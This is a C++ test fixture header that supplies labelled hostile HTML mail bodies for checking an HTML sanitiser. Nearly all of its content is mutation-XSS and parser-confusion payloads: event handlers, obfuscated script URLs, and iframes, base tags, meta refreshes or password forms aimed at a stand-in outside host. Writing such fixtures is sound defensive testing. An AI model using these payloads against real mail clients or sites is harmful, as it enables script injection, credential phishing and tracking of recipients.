/*
 * Supplies a fixed table of labelled mail bodies as input for checks of an HTML sanitiser. Many of
 * them rest on two readings of the same bytes disagreeing: what one parse takes for an attribute
 * value, plain text or an unknown tag, another takes for a live element. A check that looks only
 * at the first parse can therefore miss them, and the sanitised output has to be parsed again to
 * show what it really holds.
 */
#pragma once

// Mail bodies shaped to get something live past the sanitiser: tag names
// the parser does not know ("script\v…"), markup that reads back otherwise
// once written out (SVG and MathML, raw text in odd places, templates in
// select lists), event handlers and script addresses. Each is a body alone.

#include <QList>
#include <QString>

#include <utility>

namespace velmira::test {

// Each pair is a label and then the body. The labels are all different, so one can name a test row
// and point to the body that failed. The list is built anew on each call, so a caller may change
// its copy freely.
inline QList<std::pair<QString, QString>> hostileHtmlBodies()
{
    // Writes U+000B wherever the markup has a bar, so "<script|x>" becomes a tag whose name, by
    // the HTML rules, is "script", the tab and "x" together, while a reader that counts the tab as
    // a blank sees a script element. Every bar is replaced, so a body passed through here can't
    // contain a literal one. The text goes through fromUtf8 because some bodies hold Chinese.
    const auto vt = [](const char *markup) { return QString::fromUtf8(markup).replace(u'|', u'\v'); };
    // Quotes, entities and unclosed tags are exact parts of each case, so tidying the markup can
    // remove what it tests. In "svg style entities" the style is SVG, where "&lt;/style&gt;"
    // decodes to text; written out unescaped inside an HTML style, it ends that element and the
    // object after it becomes real. In "comment ends", "<!-->" is already a complete comment, so
    // the script following it is live. "pre line feed" carries no script: parsing drops the first
    // of its two line feeds, and writing back just the remaining one would lose that too on the
    // next parse.
    return {
        // A vertical tab after the name: HTML does not count it as a blank.
        {"vt script", vt("<p>前</p><script|x>alert(1)</script><p>后</p>")},
        {"vt iframe", vt("<iframe|x src=\"https://outside.example/\"></iframe>")},
        {"vt base", vt("<base|x href=\"https://outside.example/\"><a href=\"a.html\">链接</a>")},
        {"vt form", vt("<p>请查收通知。</p><form|x action=\"https://outside.example/\"><input type=\"password\" "
                       "name=\"p\"><button>登录</button></form><p>教务处</p>")},
        {"vt object", vt("<object|x data=\"https://outside.example/x.swf\"></object>")},
        {"vt embed", vt("<embed|x src=\"https://outside.example/x\">")},
        {"vt link", vt("<link|x rel=\"stylesheet\" href=\"https://outside.example/a.css\">")},
        {"vt handlers", vt("<a|x href=\"javascript:alert(1)\" onclick=\"alert(1)\">点击</a><img|x src=x onerror=alert(1)>")},
        {"vt meta", vt("<meta|x http-equiv=\"refresh\" content=\"0;url=https://outside.example/\">")},
        // Looks up every link's host as the mail opens.
        {"dns prefetch meta", "<meta http-equiv=\"x-dns-prefetch-control\" content=\"on\">"
                              "<a href=\"https://u20481-opened.tracker-example.cn/\">退订</a>"},
        {"select template script", "<select><template><style><script>alert(1)</script></style></template></select>"},
        // Foreign content: what is text there is markup in HTML.
        {"mtext table mglyph style", "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style>"},
        {"mglyph style comment", "<math><mtext><table><mglyph><style><!--</style><img title=\"--&gt;&lt;/mglyph&gt;"
                                 "&lt;script&gt;alert(1)&lt;/script&gt;\">"},
        {"svg p style", "<svg></p><style><a id=\"</style><iframe src=https://outside.example/></iframe>\"></a>"},
        {"math p style", "<math></p><style><a id=\"</style><script>alert(1)</script>\"></a>"},
        {"svg p style meta", "<svg></p><style><a id=\"</style><meta http-equiv=refresh "
                             "content='0;url=https://outside.example/'>\"></a>"},
        {"svg p style base", "<svg></p><style><a id=\"</style><base href=https://outside.example/>\"></a>"},
        {"math p style form", "<math></p><style><a id=\"</style><form><input type=password></form>\"></a>"},
        {"svg style entities", "<svg><style>&lt;/style&gt;&lt;object data=https://outside.example/&gt;</style></svg>"},
        {"math style entities", "<math><style>&lt;/style&gt;&lt;embed src=https://outside.example/&gt;</style></math>"},
        {"svg title style", "<svg><title><style><a title=\"</style><iframe src=x>\"></a></style></title></svg>"},
        {"svg desc table", "<svg><desc><table><mglyph><style><a title=\"</style><base href=//outside.example/>\">"},
        {"foreignobject style", "<svg><foreignobject><p><style><p title=\"</style><iframe src=x></iframe>\">"},
        {"annotation-xml style", "<math><annotation-xml encoding=\"text/html\"><style><a title=\"</style>"
                                 "<script>alert(1)</script>\"></a></style></annotation-xml></math>"},
        {"mi mglyph svg textarea", "<math><mi><mglyph><svg><mtext><textarea><path id=\"</textarea>"
                                   "<object data=x></object>\">"},
        {"nested forms", "<form><math><mtext></form><form><mglyph><style></math><form><input type=password>"},
        {"table svg style", "<table><svg><style><a title=\"</style><script>alert(1)</script>\"></a></style></svg>"},
        {"svg cdata", "<svg><![CDATA[</svg><script>alert(1)</script>]]></svg>"},
        {"h1 mglyph svg", "<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title=\"</style>"
                          "<embed src=x>\"></a></style></mtext></svg></mglyph></h1></mtext></math>"},
        // Templates in select lists, raw text elements.
        {"select template style", "<select><template><style><a title=\"</style><object data=x></object>\"></a>"
                                  "</style></template></select>"},
        {"select template iframe", "<select><template><iframe srcdoc=\"&lt;script&gt;alert(1)&lt;/script&gt;\">"
                                   "</iframe></template></select>"},
        {"select template comment", "<select><template><style><!--</style><a rel=\"--></style></template></select>"
                                    "<iframe src=x>\">"},
        {"noscript title", "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></p></noscript>"},
        {"noembed title", "<noembed><img title=\"</noembed><embed src=x>\"></noembed>"},
        {"xmp title", "<xmp><p title=\"</xmp><script>alert(1)</script>\">"},
        {"plaintext", "<p>前</p><plaintext><script>alert(1)</script>"},
        {"pre line feed", "<pre>\n\n<b>正文</b></pre>"},
        // Handlers and addresses.
        {"handler", "<img src=x onerror=alert(1)><body onload=alert(1)>"},
        {"script address with blanks", "<a href=\"jav&#x09;ascript:alert(1)\">一</a><a href=\"&#x20;JavaScript:alert(1)\">"
                                       "二</a><a href=\"vbscript:msgbox(1)\">三</a>"},
        {"attribute text", "<p title=\"&lt;/p&gt;&lt;script&gt;alert(1)&lt;/script&gt;\">正文</p>"},
        {"comment ends", "<!--><script>alert(1)</script>--><!-- --!><iframe src=x></iframe> -->"},
        {"nested anchors", "<a id=\"x\"><table><a id=\"y\"><script>alert(1)</script></a></table></a>"},
        {"odd attribute names", "<p \"onclick=alert(1) ='x' <a=1 on\vclick=alert(1)>正文</p>"},
        {"frameset", "<frameset><frame src=\"https://outside.example/\"></frameset>"},
    };
}

} // namespace velmira::test
